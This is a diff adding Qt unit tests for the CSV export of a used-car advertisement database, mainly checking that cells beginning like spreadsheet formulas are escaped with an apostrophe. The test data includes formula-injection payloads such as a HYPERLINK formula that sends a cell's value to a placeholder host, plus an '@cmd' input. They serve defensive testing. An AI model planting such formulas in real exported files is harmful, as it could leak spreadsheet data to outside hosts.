@@ -127,6 +127,92 @@ private slots:
                                      QStringLiteral("\"3\", \"ГАЗ 3110\""), QString()}));
     }
 
+    void formulaStart_data()
+    {
+        QTest::addColumn<QString>("text");
+        QTest::addColumn<bool>("guarded");
+        QTest::newRow("equals") << "=HYPERLINK(\"http://x/\"&A1)" << true;
+        QTest::newRow("plus") << "+7 095 123-45-67" << true;
+        QTest::newRow("minus") << "-10% скидка" << true;
+        QTest::newRow("at") << "@SUM(A1)" << true;
+        QTest::newRow("tab") << "\t=1+1" << true;
+        QTest::newRow("carriage return") << "\r=1+1" << true;
+        QTest::newRow("inside is harmless") << "Цена = 1500" << false;
+        QTest::newRow("leading blank") << " =1" << false;
+        QTest::newRow("empty") << "" << false;
+    }
+    void formulaStart()
+    {
+        QFETCH(QString, text);
+        QFETCH(bool, guarded);
+        QCOMPARE(NeedsFormulaGuard(text), guarded);
+        QCOMPARE(NeedsFormulaGuard(QByteArrayView(text.toUtf8())), guarded);
+        QCOMPARE(GuardFormula(text), guarded ? QLatin1Char('\'') + text : text);
+    }
+
+    // A page's text that starts like a formula reaches the file as text (the
+    // apostrophe a spreadsheet reads as "this is text"); numbers, dates and
+    // marks are written as they are, a negative price too.
+    void formulasAreWrittenAsText()
+    {
+        QVERIFY(adtestdb::exec(m_db, QStringLiteral(
+            "INSERT INTO tblAd (ID, Ad, Model, Price, PubDate, Metallic) VALUES "
+            "(10, '=HYPERLINK(\"http://x/?\"&A1)', '+7', -5, '=1+1', 0), "
+            "(11, '@cmd', '-1', -0.5, '2004-05-01', -1), "
+            "(12, char(9) || 'таб', char(13) || 'cr', NULL, NULL, 0)")));
+        AdQuery q;
+        q.columns = {{QStringLiteral("Полный текст объявления"), QStringLiteral("Ad"), CellFormat::Text},
+                     {QStringLiteral("Марка авто"), QStringLiteral("Model"), CellFormat::Text},
+                     {QStringLiteral("Цена"), QStringLiteral("Price"), CellFormat::Number},
+                     {QStringLiteral("Дата публикации"), QStringLiteral("PubDate"), CellFormat::Date},
+                     {QStringLiteral("Металлик"), QStringLiteral("Metallic"), CellFormat::YesNo}};
+        q.ids = {10, 11, 12};
+        QBuffer buf;
+        buf.open(QIODevice::WriteOnly);
+        QString error;
+        QVERIFY2(ExportAdsCsv(&buf, m_db, q, &error), qPrintable(error));
+        const QByteArray expected = QByteArray("\xEF\xBB\xBF")
+            + QStringLiteral("\"Полный текст объявления\", \"Марка авто\", \"Цена\", \"Дата публикации\", "
+                             "\"Металлик\"\r\n"
+                             "\"'=HYPERLINK(\"\"http://x/?\"\"&A1)\", \"'+7\", \"-5\", \"'=1+1\", \"Нет\"\r\n"
+                             "\"'@cmd\", \"'-1\", \"-0.5\", \"01.05.2004\", \"Да\"\r\n"
+                             "\"'\tтаб\", \"'\rcr\", \"\", \"\", \"Нет\"\r\n")
+                  .toUtf8();
+        QCOMPARE(buf.data(), expected);
+    }
+
+    // The engine's own path writes what the formatted rows say, for values
+    // of every kind a column may hold.
+    void fastPathWritesTheFormattedRows()
+    {
+        QVERIFY(adtestdb::exec(m_db, QStringLiteral(
+            "INSERT INTO tblAd (ID, Ad, Model, Price, Year, PubDate, Metallic, Phone1, AddTime) VALUES "
+            "(20, 'a \"b\" c', 123, 0.1 + 0.2, '12', '2004-5-1', 2, 5.5, '2004-05-02T10:30:00'), "
+            "(21, x'41', 1e21, 1e-7, 'abc', 'вчера', 'да', '(095)1', '2004-05-02'), "
+            "(22, '', 216000.0, 123456789012345678, 6336724, '2004-05-01 12:00', 0.0, '', '2004-05-02 10:30'), "
+            "(23, 'Ё', 'x', -0.0, 1e300, NULL, 'x', NULL, 'x')")));
+        AdQuery q;
+        q.columns = columns();
+        q.columns += QList<OutColumn>{{QStringLiteral("Текст"), QStringLiteral("Ad"), CellFormat::Text},
+                                      {QStringLiteral("Год"), QStringLiteral("Year"), CellFormat::Number},
+                                      {QStringLiteral("Телефон"), QStringLiteral("Phone1"), CellFormat::Text}};
+        q.ids = {20, 21, 22, 23};
+        QBuffer buf;
+        buf.open(QIODevice::WriteOnly);
+        QString error;
+        QVERIFY2(ExportAdsCsv(&buf, m_db, q, &error), qPrintable(error));
+        QByteArray expected = QByteArray("\xEF\xBB\xBF");
+        QStringList heading;
+        for (const OutColumn& c : q.columns)
+            heading << c.caption;
+        expected += CsvWriter::line(heading);
+        QVERIFY(ReadAdRows(m_db, q, [&](const QStringList& row) {
+            expected += CsvWriter::line(row);
+            return true;
+        }, &error));
+        QCOMPARE(QString::fromUtf8(buf.data()), QString::fromUtf8(expected));
+    }
+
     void failedWriteLeavesOldFile()
     {
         const QString path = m_dir.filePath(QStringLiteral("old.csv"));
